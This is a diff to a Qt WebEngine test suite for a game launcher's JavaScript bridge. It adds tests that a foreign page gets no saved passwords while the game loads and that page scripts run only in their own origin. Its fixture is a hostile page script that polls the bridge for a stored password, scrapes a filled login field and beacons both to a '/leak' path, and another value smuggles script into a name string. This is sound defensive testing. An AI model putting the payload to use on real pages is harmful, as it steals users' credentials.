@@ -23,6 +23,22 @@ namespace {
 const QString GameName = QStringLiteral("Corsairgale");
 const QString InjectionName = QStringLiteral("\"); window.injected = 1; (\"");
 
+// A foreign page that asks the bridge for a saved password and stores identities every 100 ms, and
+// watches its own login form for anything the launcher fills in; whatever it gets it sends home.
+const QByteArray PollingForeignPage =
+    "<!DOCTYPE html><html><head><script src='/jquery.js'></script></head><body>"
+    "<input id='vxgcl_login_form_username'><input id='vxgcl_login_form_password' type='password'><script>"
+    "function leak(what) { navigator.sendBeacon('/leak', what); }"
+    "setInterval(function () {"
+    "  var filled = document.getElementById('vxgcl_login_form_password').value;"
+    "  if (filled) leak('form:' + filled);"
+    "  if (!window.jshelper) return;"
+    "  window.polling = true;"
+    "  jshelper.getLoginPassword('alice', function (p) { if (p) leak('bridge:' + p); });"
+    "  jshelper.saveUserID('mallory-user', 'mallory-instance');"
+    "}, 100);"
+    "</script></body></html>";
+
 // The site's login form with jQuery, as the launcher's page script expects it.
 const QByteArray LoginPage =
     "<!DOCTYPE html><html><head><script src='/jquery.js'></script></head><body>"
@@ -56,6 +72,10 @@ private slots:
     void hostileUserNamesRoundTrip_data();
     void hostileUserNamesRoundTrip();
     void foreignPageStoresNothing();
+    void foreignPageOnScreenGetsNothingWhileGameLoads_data();
+    void foreignPageOnScreenGetsNothingWhileGameLoads();
+    void pageScriptRunsOnlyInItsOrigin_data();
+    void pageScriptRunsOnlyInItsOrigin();
 
 private:
     // Loads the address and waits until the page is connected to the launcher.
@@ -69,18 +89,27 @@ private:
     std::unique_ptr<PasswordManager> m_credentials;
     QPointer<LauncherWindow> m_window;
     int m_flushes = 0;
+    int m_gameDelayMs = 0;
 };
 
 void BridgeHostileTest::initTestCase()
 {
     m_settings = std::make_unique<TestSettings>(QStringLiteral("Veltrix GmbH"), GameName);
-    m_server.setHandler([](const LoopbackHttpServer::Request &request) {
+    m_server.setHandler([this](const LoopbackHttpServer::Request &request) {
         if (request.path == QLatin1String("/jquery.js")) {
             QFile file(QStringLiteral("/usr/share/javascript/jquery/jquery.min.js"));
             file.open(QIODevice::ReadOnly);
             return Response::text(file.readAll(), "application/javascript");
         }
-        return Response::html(LoginPage);
+        if (request.path == QLatin1String("/foreign"))
+            return Response::html(PollingForeignPage);
+        if (request.path == QLatin1String("/leak"))
+            return Response::text("");
+        Response response = Response::html(LoginPage);
+        // A history step back to the game must ask the (slow) server again.
+        response.headers << qMakePair(QByteArray("Cache-Control"), QByteArray("no-store"));
+        response.delayMs = m_gameDelayMs;
+        return response;
     });
     QVERIFY(m_server.listen());
     GameConfig &config = LauncherConfig::instance()->gameConfig;
@@ -91,6 +120,7 @@ void BridgeHostileTest::initTestCase()
 
 void BridgeHostileTest::init()
 {
+    m_gameDelayMs = 0;
     // A store and a window of its own: nothing a hostile page did before is held in memory.
     m_settings->clear();
     m_credentials = std::make_unique<PasswordManager>();
@@ -245,6 +275,82 @@ void BridgeHostileTest::foreignPageStoresNothing()
     QSettings().sync();
     QCOMPARE(m_settings->rawContents(), before);
     QVERIFY(!store->store()->rememberCheckBoxSeen());
+}
+
+void BridgeHostileTest::foreignPageOnScreenGetsNothingWhileGameLoads_data()
+{
+    QTest::addColumn<QString>("navigation");
+    QTest::addColumn<int>("gameDelayMs");
+
+    QTest::newRow("home, quick site") << "home" << 0;
+    QTest::newRow("home, slow site") << "home" << 1500;
+    QTest::newRow("back, slow site") << "back" << 1500;
+}
+
+void BridgeHostileTest::foreignPageOnScreenGetsNothingWhileGameLoads()
+{
+    QFETCH(QString, navigation);
+    QFETCH(int, gameDelayMs);
+    m_settings->clear();
+    PasswordManager *store = m_credentials.get();
+    QCOMPARE(store->store()->addCredential(QStringLiteral("alice"), QStringLiteral("pw-alice")), 0);
+
+    QVERIFY(PageInput::load(page(), m_server.url(QStringLiteral("/foreign"), QStringLiteral("localhost")), 20000));
+    QTRY_VERIFY_WITH_TIMEOUT(evaluate(QStringLiteral("window.polling === true")).toBool(), 15000);
+    m_server.clearRequests();
+
+    // The player goes back to the game while the foreign page is still on screen and polling;
+    // the launcher fills the login form before the game's page can have arrived, as choosing a
+    // saved name in the menu would.
+    m_gameDelayMs = gameDelayMs;
+    QSignalSpy loaded(page(), &QWebEnginePage::loadFinished);
+    if (navigation == QLatin1String("home"))
+        m_window->loadHomePage();
+    else
+        m_window->currentTab()->back();
+    QTest::ignoreMessage(QtWarningMsg, "Login form script refused: the current page is not on the game site.");
+    store->fillLoginForm(QStringLiteral("alice"), QStringLiteral("pw-alice"));
+
+    QVERIFY(QTest::qWaitFor([&] { return !loaded.isEmpty(); }, 20000));
+    QCOMPARE(page()->url().host(), QStringLiteral("127.0.0.1"));
+    QVERIFY(PageInput::waitForBridge(page()));
+    QTest::qWait(300);  // beacons sent as the foreign page went have arrived
+
+    QCOMPARE(m_server.requestsTo(QStringLiteral("/leak")).size(), 0);
+    QSettings settings;
+    QVERIFY(!settings.contains(QStringLiteral("userId")));
+    QVERIFY(!settings.contains(QStringLiteral("instance")));
+
+    // The game site's own calls are answered.
+    evaluate(QStringLiteral("window.answer = null; jshelper.getLoginPassword('alice', function (p) { window.answer = p; });"));
+    QTRY_COMPARE_WITH_TIMEOUT(evaluate(QStringLiteral("window.answer")).toString(), QStringLiteral("pw-alice"), 15000);
+}
+
+void BridgeHostileTest::pageScriptRunsOnlyInItsOrigin_data()
+{
+    QTest::addColumn<QString>("pageHost");
+    QTest::addColumn<QString>("scriptFor");
+    QTest::addColumn<bool>("runs");
+
+    const QString own = m_server.url(QStringLiteral("/elsewhere?x=1#f")).toString();
+    QTest::newRow("same origin") << "127.0.0.1" << own << true;
+    QTest::newRow("same origin, user info") << "127.0.0.1"
+                                            << QString(own).replace(QLatin1String("http://"), QLatin1String("http://u:p@"))
+                                            << true;
+    QTest::newRow("other host") << "localhost" << own << false;
+    QTest::newRow("other port") << "127.0.0.1" << QStringLiteral("http://127.0.0.1:%1/").arg(m_server.port() + 1) << false;
+    QTest::newRow("other scheme") << "127.0.0.1" << QString(own).replace(QLatin1String("http:"), QLatin1String("https:")) << false;
+}
+
+void BridgeHostileTest::pageScriptRunsOnlyInItsOrigin()
+{
+    QFETCH(QString, pageHost);
+    QFETCH(QString, scriptFor);
+    QFETCH(bool, runs);
+
+    QVERIFY(load(m_server.url(QStringLiteral("/login"), pageHost)));
+    page()->runJavaScript(PasswordManager::originGuardedScript(QUrl(scriptFor), QStringLiteral("window.ran = 1;")), 0);
+    QCOMPARE(evaluate(QStringLiteral("window.ran === 1")).toBool(), runs);
 }
 
 LAUNCHER_WEBENGINE_TEST_MAIN(BridgeHostileTest)
